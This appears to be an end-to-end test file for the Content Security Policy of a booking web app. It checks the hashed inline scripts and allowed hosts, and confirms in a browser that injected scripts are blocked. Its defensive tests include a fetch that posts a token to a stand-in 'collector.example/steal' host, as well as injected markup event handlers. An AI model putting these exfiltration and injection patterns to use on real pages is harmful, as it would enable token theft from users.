import assert from 'node:assert/strict';
import { existsSync, readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import { applyPolicy, hostPageOf, inlineScripts, parsePolicy, scriptHash } from '../scripts/csp.ts';
import { searchPage } from './helpers/booking.mts';
import { unexpectedErrors } from './helpers/browser.mts';
import { useAppHarness } from './helpers/harness.mts';
import { openHomeAs } from './helpers/home.mts';
import { openLogin } from './helpers/login.mts';
import { E2E_DIST } from './helpers/provider.mts';

const RIDER = 'rider@tavlin.test';
/** The release build (`npm run build`), served with the vendors' and the server's hosts answered locally. */
const RELEASE_DIST = resolve(process.env['E2E_RELEASE_DIST'] ?? 'dist/app');
const RELEASE_SERVER = 'https://api.tavlin.app/';
const VENDOR_HOSTS: [RegExp, string][] = [
  [/^https:\/\/js\.stripe\.com\/v2\//, 'vendor/stripe/v2/'],
  [/^https:\/\/js\.braintreegateway\.com\/.*\/client\.min\.js/, 'vendor/braintree/client.min.js'],
  [/^https:\/\/maps\.googleapis\.com\/maps\/api\/js/, 'vendor/maps/api/js'],
];
/** What Chromium writes to the console for each refusal these tests provoke. */
const REFUSALS = [/Refused to (execute|connect|load)/, /violates the following Content Security Policy/];

function builtHostPage(): string {
  return readFileSync(hostPageOf(E2E_DIST), 'utf8');
}

function policyOf(page: string): Map<string, string[]> {
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(page);
  assert.ok(meta, 'the host page carries its policy in a meta element');
  return parsePolicy(meta[1]);
}

describe('the host page policy, as the build writes it', () => {
  it('names every inline script of the built page by its hash and allows no other inline script', () => {
    const page = builtHostPage();
    const policy = policyOf(page);
    const scripts = inlineScripts(page);
    assert.ok(scripts.length >= 2, "the start pages' preload script and the style sheet switch are inline");
    const hashes = policy.get('script-src')!.filter((source) => source.startsWith("'sha256-"));
    assert.deepEqual(hashes.sort(), scripts.map(scriptHash).sort());
    assert.ok(!policy.get('script-src')!.includes("'unsafe-inline'"));
    assert.ok(!policy.get('script-src')!.includes("'unsafe-eval'"));
    assert.doesNotMatch(page.replace(/<script\b[\s\S]*?<\/script>/g, ''), /<[a-z][^>]*\son[a-z]+=/i);
    for (const [directive, sources] of [
      ['default-src', ["'self'"]],
      ['object-src', ["'none'"]],
      ['base-uri', ["'self'"]],
      ['form-action', ["'self'"]],
    ] as const)
      assert.deepEqual(policy.get(directive), sources, directive);
    assert.match(page, /<meta name="referrer" content="strict-origin-when-cross-origin">/);
  });

  it('gives the production page the vendors, the provider servers and the sign-on authority', () => {
    const source = readFileSync('src/index.html', 'utf8')
      .replace(/\n\s+/g, ' ')
      .replace(/<meta\s+/g, '<meta ');
    const providers = JSON.parse(readFileSync('src/config/providers.json', 'utf8')) as { serverUrl: string }[];
    const page = source.replace(/" \/>/g, '">') + '<script>window.started = true;</script>';
    const built = applyPolicy(page, providers, 'https://maps.googleapis.com/maps/api/js');
    const policy = policyOf(built.page);
    assert.ok(policy.get('script-src')!.includes(scriptHash('window.started = true;')));
    const connect = policy.get('connect-src')!;
    for (const origin of [
      "'self'",
      'https://api.tavlin.app',
      'https://login.microsoftonline.com',
      'https://maps.googleapis.com',
      'https://api.stripe.com',
      'https://api.braintreegateway.com',
    ])
      assert.ok(connect.includes(origin), `connect-src names ${origin}`);
    assert.ok(!connect.includes('https:'), 'the release page connects only to the hosts it names');
    assert.ok(policy.get('frame-src')!.includes('https://login.microsoftonline.com'));
    assert.deepEqual(policy.get('img-src'), ["'self'", 'data:', 'blob:', 'https:']);
    assert.deepEqual(policy.get('worker-src'), ["'self'", 'blob:']);
    assert.deepEqual(policy.get('style-src')?.slice(0, 2), ["'self'", "'unsafe-inline'"]);
  });

  it('refuses a page it cannot name: a changed script gets a new hash, a handler or an outside script fails', () => {
    const meta = `<meta http-equiv="Content-Security-Policy" content="default-src 'self'; script-src 'self' 'sha256-stale='">`;
    const page = (script: string, more = '') => `<head>${meta}${more}</head><body><script>${script}</script></body>`;
    const built = policyOf(applyPolicy(page('go(2)'), []).page).get('script-src');
    assert.deepEqual(built, ["'self'", scriptHash('go(2)')]);
    const cases: [string, string][] = [
      [page('go()', '<img src="x.png" onerror="go()">'), 'event handler attribute'],
      [page('go()', '<script src="https://scripts.example/x.js"></script>'), 'outside the policy'],
      [page('go()', '<script src="//scripts.example/x.js"></script>'), 'outside the policy'],
      [page('go()').replace("'self' 'sha", "'self' 'unsafe-inline' 'sha"), "'unsafe-inline'"],
      ['<head></head><body></body>', 'no Content-Security-Policy'],
    ];
    for (const [input, message] of cases) assert.throws(() => applyPolicy(input, []), new RegExp(message));
    assert.throws(() => applyPolicy(page('go()'), [], 'https://maps.example/api/js'), /outside the policy/);
  });
});

describe('the running app under its policy', () => {
  const app = useAppHarness();

  it('starts to sign-in without a violation, with its styles applied', async () => {
    const { page } = app.session;
    await openLogin(page, app.provider.url);
    const sheets = await page.evaluate(() =>
      [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map((link) => link.media),
    );
    assert.ok(sheets.length > 0);
    assert.ok(
      sheets.every((media) => media === 'all' || media === ''),
      `style sheets switched on: ${sheets}`,
    );
    assert.deepEqual(await page.evaluate(() => window.__policyViolations), []);
    assert.deepEqual(unexpectedErrors(app.session), []);
  });

  it('does not run a script put into the page, nor a handler in markup, and reports each', async () => {
    const { page } = app.session;
    await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.scriptRan = true;';
      document.body.append(script);
      // As if a server text had passed the sanitiser: its markup goes in as it stands.
      const holder = document.createElement('div');
      holder.innerHTML =
        '<img alt="" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onload="window.handlerRan = true">';
      document.body.append(holder);
    });
    await page.waitForFunction(() => (window.__policyViolations?.length ?? 0) >= 2);
    const ran = await page.evaluate(() => {
      const flags = window as unknown as { scriptRan?: boolean; handlerRan?: boolean };
      return { script: flags.scriptRan === true, handler: flags.handlerRan === true };
    });
    assert.deepEqual(ran, { script: false, handler: false });
    const directives = (await page.evaluate(() => window.__policyViolations ?? [])).map((entry) => entry.directive);
    assert.deepEqual(directives.sort(), ['script-src-attr', 'script-src-elem']);
    assert.equal(app.session.violations.length, 2, app.session.violations.join('\n'));
    // Taken: these two were provoked, and the session's close fails on any left.
    app.session.violations.splice(0);
    assert.deepEqual(unexpectedErrors(app.session, REFUSALS), []);
  });

  it('does not let a script of the page send the stored token to another host', async () => {
    const { page } = app.session;
    await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
    const outcome = await page.evaluate(async () => {
      try {
        await fetch('http://collector.example/steal', { method: 'POST', body: 'token', mode: 'no-cors' });
        return 'sent';
      } catch {
        return 'refused';
      }
    });
    assert.equal(outcome, 'refused');
    await page.waitForFunction(() => (window.__policyViolations?.length ?? 0) === 1);
    const [violation] = (await page.evaluate(() => window.__policyViolations)) ?? [];
    assert.equal(violation?.directive, 'connect-src');
    assert.equal(violation?.blocked, 'http://collector.example/steal');
    app.session.violations.splice(0);
    assert.deepEqual(unexpectedErrors(app.session, REFUSALS), []);
  });
});

/**
 * Answers the release build's server and the vendors' script hosts from the local provider, so the
 * page loads everything from the hosts its policy names.
 */
async function routeReleaseHosts(page: Page, providerUrl: string): Promise<void> {
  const answerFrom = async (route: Parameters<Parameters<Page['route']>[1]>[0], url: string) => {
    try {
      await route.fulfill({ response: await route.fetch({ url }) });
    } catch (error) {
      // A request still on its way when the test closes the page has no one left to answer.
      if (!page.isClosed()) throw error;
    }
  };
  await page.route(`${RELEASE_SERVER}**`, (route) =>
    answerFrom(route, route.request().url().replace(RELEASE_SERVER, providerUrl)),
  );
  for (const [pattern, path] of VENDOR_HOSTS)
    await page.route(pattern, (route) =>
      answerFrom(route, `${providerUrl}${path}${new URL(route.request().url()).search}`),
    );
}

describe(
  'the release build under its policy',
  { skip: !existsSync(RELEASE_DIST) && `no release build in ${RELEASE_DIST}` },
  () => {
    const app = useAppHarness({ staticDir: RELEASE_DIST });

    it('starts signed in and shows the booking search with its map, without a violation', async () => {
      const { page } = app.session;
      await routeReleaseHosts(page, app.provider.url);
      const policy = policyOf(await (await page.request.get(app.provider.url)).text());
      assert.ok(policy.get('connect-src')!.includes('https://api.tavlin.app'));
      await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
      await searchPage(page).locator('#map[data-maps-stand-in="map"]').waitFor({ state: 'attached' });
      const scripts = await page.evaluate(() => [...document.scripts].map((script) => script.src).filter(Boolean));
      assert.ok(
        scripts.some((src) => src.startsWith('https://maps.googleapis.com/maps/api/js')),
        scripts.join(' '),
      );
      assert.deepEqual(await page.evaluate(() => window.__policyViolations), []);
      assert.deepEqual(unexpectedErrors(app.session), []);
      // Requests the page still makes are not answered once the test has ended.
      await page.unrouteAll({ behavior: 'ignoreErrors' });
    });
  },
);
